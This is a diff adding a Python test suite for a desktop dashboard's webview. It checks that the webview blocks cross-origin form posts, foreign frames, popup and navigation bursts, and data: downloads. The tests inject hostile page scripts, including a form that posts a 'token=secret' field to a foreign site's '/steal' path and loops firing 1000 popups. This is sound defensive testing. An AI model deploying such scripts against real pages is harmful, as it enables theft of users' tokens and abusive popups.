@@ -1,0 +1,171 @@
+"""What the window sends and opens: nothing is requested from another origin
+by a form, a frame or a page, the browser is asked at most once per gesture
+of the user (and once per page without one), and a file the dashboard builds
+is saved as a download."""
+
+import os
+import re
+import time
+import unittest
+
+import harness
+import test_webview
+from test_webview import ONCE, ForeignSite, assert_on_dashboard, click_in, end, start_dashboard
+
+IGNORED = re.compile(r"\[drovek-server-app\] 已忽略 (\d+) 个打开其他网站的请求")
+
+
+class RecordingSite(ForeignSite):
+    """A site of another origin that also records what is posted to it."""
+
+    def __init__(self, test):
+        super().__init__(test)
+        handler = self.server.RequestHandlerClass
+        paths = self.paths
+
+        def do_post(request):
+            length = int(request.headers.get("Content-Length") or 0)
+            paths.append(("POST", request.path, request.rfile.read(length)))
+            request.send_response(204)
+            request.end_headers()
+
+        handler.do_POST = do_post
+
+
+def settle():
+    """Time for whatever a page asked to happen, or not, to have happened."""
+    time.sleep(1.5)
+
+
+class FormTest(harness.AppTestCase):
+    def test_a_form_to_another_origin_sends_nothing_and_opens_nothing(self):
+        site = RecordingSite(self)
+        cases = {
+            "posted": "post",
+            # A form that the browser could be given as an address is still
+            # the page's data: it is not handed over either.
+            "as a query": "get",
+        }
+        for what, method in cases.items():
+            with self.subTest(what):
+                script = (f'const f = document.createElement("form"); f.method = "{method}"; '
+                          f'f.action = "{site.url}/steal"; f.innerHTML = \'<input name="token" value="secret">\'; '
+                          'document.body.appendChild(f); f.submit();')
+                app, window = start_dashboard(self, ONCE.format(script))
+                shown = f"{site.url}/steal" + ("?token=secret" if method == "get" else "")
+                app.wait_for_line(f"[drovek-server-app] 拒绝向其他网站提交表单: {shown}")
+                settle()
+                self.assertEqual(site.paths, [])
+                self.assertEqual(self.opener_arguments(), [])
+                assert_on_dashboard(self, app, window)
+                end(self, app)
+
+
+class FrameTest(harness.AppTestCase):
+    def test_frames_of_other_origins_are_not_loaded_and_own_frames_are(self):
+        site = RecordingSite(self)
+        frames = {
+            f"{site.url}/frame": "a frame of another origin",
+            f"/away?to={site.url}/moved": "a frame of the dashboard that navigates itself away",
+            f"/redirect?to={site.url}/redirected": "a frame of the dashboard redirected away",
+            "/report?frame=own": "a frame of the dashboard",
+        }
+        script = "".join(f'document.body.insertAdjacentHTML("beforeend", \'<iframe src="{src}"></iframe>\');'
+                         for src in frames)
+        app, window = start_dashboard(self, ONCE.format(script))
+        app.wait_for_line("[drovek-server] GET /report?frame=own 200")
+        for url in (f"{site.url}/frame", f"{site.url}/moved", f"{site.url}/redirected"):
+            app.wait_for_line(f"[drovek-server-app] 拒绝在窗口中加载其他网站: {url}")
+        settle()
+        self.assertEqual(site.paths, [])
+        self.assertEqual(self.opener_arguments(), [])
+        assert_on_dashboard(self, app, window)
+
+
+class SpamTest(harness.AppTestCase):
+    def ignored(self, app):
+        return [int(m[1]) for m in map(IGNORED.fullmatch, app.lines()) if m]
+
+    def test_a_burst_from_one_click_opens_the_browser_once(self):
+        site = RecordingSite(self)
+        # The burst, and how often the browser is asked: once for the click,
+        # and for navigations that go on after it once more, as the page may
+        # without a gesture. Each window.open replaces the navigation before.
+        cases = {
+            "target=_blank links": ("for (let i = 0; i < 1000; i++) { const a = document.createElement(\"a\"); "
+                                    f"a.href = \"{site.url}/link\" + i; a.target = \"_blank\"; "
+                                    "document.body.appendChild(a); a.click(); }", 1),
+            "window.open": (f'for (let i = 0; i < 1000; i++) window.open("{site.url}/popup" + i);', 1),
+            "navigations": (f'let i = 0; const t = setInterval(() => {{ location.href = "{site.url}/n" + i; '
+                            'if (++i === 20) clearInterval(t); }, 100);', 2),
+        }
+        for what, (burst, opened) in cases.items():
+            with self.subTest(what):
+                before = len(self.opener_arguments())
+                overlay = ('document.body.insertAdjacentHTML("beforeend", \'<div id="spam" '
+                           'style="position:fixed;left:0;top:0;width:100%;height:100%"></div>\');'
+                           f'document.getElementById("spam").onclick = () => {{ {burst} }};')
+                app, window = start_dashboard(self, ONCE.format(overlay))
+                click_in(self, window)
+                harness.wait_for(lambda: len(self.opener_arguments()) > before, "the browser to be asked",
+                                 details=app.tail)
+                settle()
+                self.assertEqual(len(self.opener_arguments()), before + opened)
+                if what == "target=_blank links":
+                    self.assertEqual(self.ignored(app), [999], app.tail())
+                else:
+                    self.assertLessEqual(len(self.ignored(app)), 1, app.tail())
+                self.assertEqual(site.paths, [])
+                assert_on_dashboard(self, app, window)
+                end(self, app)
+
+    def test_without_a_gesture_a_page_opens_the_browser_at_most_once(self):
+        site = RecordingSite(self)
+        cases = {
+            "window.open": (f'for (let i = 0; i < 1000; i++) window.open("{site.url}/popup" + i);', 0),
+            "navigations 100 ms apart": (f'let i = 0; const t = setInterval(() => {{ location.href = "{site.url}/n" + i; '
+                                         'if (++i === 20) clearInterval(t); }, 100);', 1),
+        }
+        for what, (script, opened) in cases.items():
+            with self.subTest(what):
+                before = len(self.opener_arguments())
+                app, window = start_dashboard(self, ONCE.format(script))
+                if opened:
+                    harness.wait_for(lambda: self.ignored(app), "the ignored requests to be logged",
+                                     details=app.tail)
+                settle()
+                self.assertEqual(len(self.opener_arguments()), before + opened, app.tail())
+                # One line for the burst, which has all but the first.
+                self.assertEqual(len(self.ignored(app)), opened, app.tail())
+                self.assertEqual(site.paths, [])
+                assert_on_dashboard(self, app, window)
+                end(self, app)
+
+
+class ExportTest(harness.AppTestCase):
+    save_dialogs = test_webview.DownloadTest.save_dialogs
+    answer_dialog = test_webview.DownloadTest.answer_dialog
+
+    def test_a_file_the_dashboard_builds_is_saved_where_the_user_agrees(self):
+        script = ('const a = document.createElement("a"); a.download = "export.csv"; '
+                  'a.href = URL.createObjectURL(new Blob(["id,name\\n1,tunnel\\n"], {type: "text/csv"})); '
+                  'document.body.appendChild(a); a.click();')
+        app, window = start_dashboard(self, ONCE.format(script))
+        self.answer_dialog(app, "Return")
+        saved = os.path.join(self.home, "export.csv")
+        harness.wait_for(lambda: harness.read_text(saved) == "id,name\n1,tunnel\n", f"{saved} to be written",
+                         details=app.tail)
+        assert_on_dashboard(self, app, window)
+
+    def test_a_data_address_stays_refused(self):
+        script = ('const a = document.createElement("a"); a.download = "export.csv"; '
+                  'a.href = "data:text/csv,1"; document.body.appendChild(a); a.click();')
+        app, window = start_dashboard(self, ONCE.format(script))
+        app.wait_for_line("[drovek-server-app] 拒绝打开不支持的地址: data:text/csv,1")
+        settle()
+        self.assertEqual(self.save_dialogs(), [])
+        assert_on_dashboard(self, app, window)
+
+
+if __name__ == "__main__":
+    unittest.main()
